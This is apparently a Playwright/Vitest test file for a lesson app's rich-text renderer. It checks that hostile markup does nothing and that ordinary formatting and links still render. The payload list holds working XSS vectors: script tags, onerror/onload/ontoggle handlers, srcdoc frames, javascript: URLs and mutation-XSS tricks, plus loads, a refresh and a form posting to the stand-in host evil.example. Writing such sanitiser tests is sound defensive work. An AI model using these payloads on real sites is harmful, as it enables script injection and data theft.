// Lesson and exercise texts carrying hostile markup, rendered by the rich-text component in
// Chromium: no script runs, no request leaves the page's own host, no dialog opens and the page
// never navigates; the formatting a lesson needs still renders.
import { beforeEach, describe, expect, test } from 'vitest'
import type { Page } from 'playwright-core'
import { devPageSuite } from './harness/dev-page'
import { phoneContext } from './support'

/**
 * The `.example` ending is reserved and belongs to no real host. A payload that tries to fetch
 * from it still shows up, because the request listener sees the attempt whether or not an answer
 * comes.
 */
const EVIL = 'https://evil.example'
/**
 * Builds an expression that appends the name to `window.__xss`, creating the array on first use.
 * It has no spaces or double quotes, so it fits both double-quoted attributes and the unquoted one
 * in the noscript case. With `parent.` in front, as in the frame case, the assignment lands in the
 * page that holds the frame.
 */
const ran = (name: string) => `window.__xss=(window.__xss||[]).concat('${name}')`

// Each payload, if it worked, would record its name in window.__xss or fetch from EVIL.
const payloads: Array<[string, string]> = [
  ['a script element', `<p>Hola</p><script>${ran('script')}</script>`],
  ['onerror on a picture', `<img src="x" onerror="${ran('img')}">`],
  ['onload on an SVG', `<svg onload="${ran('svg')}"><circle r="4"/></svg>`],
  ['ontoggle on open details', `<details open ontoggle="${ran('details')}"><summary>s</summary></details>`],
  ['autofocus with onfocus', `<input autofocus onfocus="${ran('focus')}">`],
  ['a video source error', `<video><source onerror="${ran('video')}"></video>`],
  ['a frame with its own document', `<iframe srcdoc="<script>parent.${ran('srcdoc')}</script>"></iframe>`],
  ['an object with a script address', `<object data="javascript:${ran('object')}"></object>`],
  ['mutation through math and style', `<math><mtext><table><mglyph><style><img src=x onerror="${ran('mxss')}">`],
  ['a noscript break-out', `<noscript><p title="</noscript><img src=x onerror=${ran('noscript')}>"></noscript>`],
  ['a picture from elsewhere', `<img src="${EVIL}/pixel.png">`],
  ['a srcset from elsewhere', `<img srcset="${EVIL}/2x.png 2x">`],
  ['a style sheet from elsewhere', `<link rel="stylesheet" href="${EVIL}/s.css"><style>@import '${EVIL}/i.css';</style>`],
  ['a background from elsewhere', `<div style="background-image: url('${EVIL}/bg.png'); height: 20px">fondo</div>`],
  ['a refresh to elsewhere', `<meta http-equiv="refresh" content="0;url=${EVIL}/">`],
  ['a base address', `<base href="${EVIL}/"><img src="relativa.png">`],
  ['a form posting elsewhere', `<form action="${EVIL}/robar"><input name="p" value="x"><button>Enviar</button></form>`],
]

describe('rich text in Chromium', () => {
  const suite = devPageSuite('texto-enriquecido')
  let page: Page
  let origin: string
  // This array and `events` outlive each test and are filled by the page listeners, so they are
  // emptied in place before a new page opens.
  const leaked: string[] = []
  const events: string[] = []

  beforeEach(async () => {
    const context = await phoneContext(suite.browser)
    page = await context.newPage()
    const address = suite.server.url
    origin = new URL(address).origin
    leaked.length = 0
    events.length = 0
    // The listeners are attached before `goto`, so the first load is watched too. Any address that
    // does not begin with the page's own origin counts, whatever its scheme.
    page.on('request', (request) => {
      if (!request.url().startsWith(origin)) leaked.push(request.url())
    })
    // Once a dialog listener exists, Playwright no longer closes dialogs by itself. Without the
    // dismissal an open one would block the page and the test would hang instead of failing on
    // `events`.
    page.on('dialog', (dialog) => {
      events.push(`dialog ${dialog.message()}`)
      void dialog.dismiss()
    })
    // Only the main frame counts, so a frame loading its own document is ignored, and so is the
    // opening `goto`, whose address matches exactly. A refresh that worked would leave an entry
    // beginning with `navigated`.
    page.on('framenavigated', (frame) => {
      if (frame === page.mainFrame() && frame.url() !== address) events.push(`navigated ${frame.url()}`)
    })
    await page.goto(address)
    // `window.texto` is what the tests call to render markup, so no test may start before the page
    // has defined it.
    await page.waitForFunction(() => 'texto' in window)
    // Vitest runs a function returned from `beforeEach` as the cleanup of that test, so each test
    // closes the context it opened.
    return () => context.close()
  })

  test.each(payloads)('%s does nothing', async (_case, markup) => {
    await page.evaluate((html) => window.texto.mostrar(html), markup)
    // give pictures, focus and toggles the time to fire their handlers
    await page.waitForTimeout(300)
    // Clicks whatever survived the rendering, such as the button of the form case. `click()` in
    // the page also works on hidden elements, and a markup that leaves nothing to click passes
    // through without an error.
    await page.locator('a, button, summary').evaluateAll((elements) => elements.forEach((e) => (e as HTMLElement).click()))
    await page.waitForTimeout(100)
    expect(await page.evaluate(() => (window as { __xss?: string[] }).__xss ?? [])).toEqual([])
    expect(leaked).toEqual([])
    expect(events).toEqual([])
  })

  test('lists, emphasis and the academy\'s own pictures render; a link goes to the system browser only', async () => {
    // Registered before the markup is shown, so the picture's request is answered here. It uses
    // the page's own origin and therefore adds nothing to `leaked`.
    await page.route(`${origin}/academia/foto.svg`, (route) =>
      route.fulfill({ contentType: 'image/svg+xml', body: '<svg xmlns="http://www.w3.org/2000/svg" width="40" height="30"/>' }),
    )
    await page.evaluate(
      (html) => window.texto.mostrar(html),
      `<h3>Materiales</h3><ul><li><strong>Pigmento</strong> orgánico</li><li><em>Aguja</em> 0.18</li></ul>
       <ol><li>Limpiar</li><li>Medir</li></ol><img alt="Trazo" src="${origin}/academia/foto.svg">
       <p>Consulta <a href="https://velmora.academy/programas" target="_self">los programas</a>.</p>`,
    )
    const texto = page.getByTestId('texto-enriquecido')
    expect(await texto.locator('ul > li').allTextContents()).toEqual(['Pigmento orgánico', 'Aguja 0.18'])
    expect(await texto.locator('ol > li').count()).toBe(2)
    // Computed styles are compared, not just tags, because a style reset can keep `strong`, `em`
    // and `ul` in place while removing their look.
    expect(await texto.locator('strong').evaluate((e) => getComputedStyle(e).fontWeight)).toBe('700')
    expect(await texto.locator('em').evaluate((e) => getComputedStyle(e).fontStyle)).toBe('italic')
    expect(await texto.locator('ul').evaluate((e) => getComputedStyle(e).listStyleType)).toBe('disc')
    // The width stays 0 until the picture has loaded, hence the poll. 40 is the width of the SVG
    // served by the route above.
    await expect.poll(() => texto.locator('img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(40)
    await texto.getByText('los programas').tap()
    // The tapped address must be recorded exactly once, and the empty `events` below shows that
    // the page itself stayed where it was despite `target="_self"`.
    expect(await page.evaluate(() => window.texto.abiertos)).toEqual(['https://velmora.academy/programas'])
    expect(events).toEqual([])
    expect(leaked).toEqual([])
  })
})
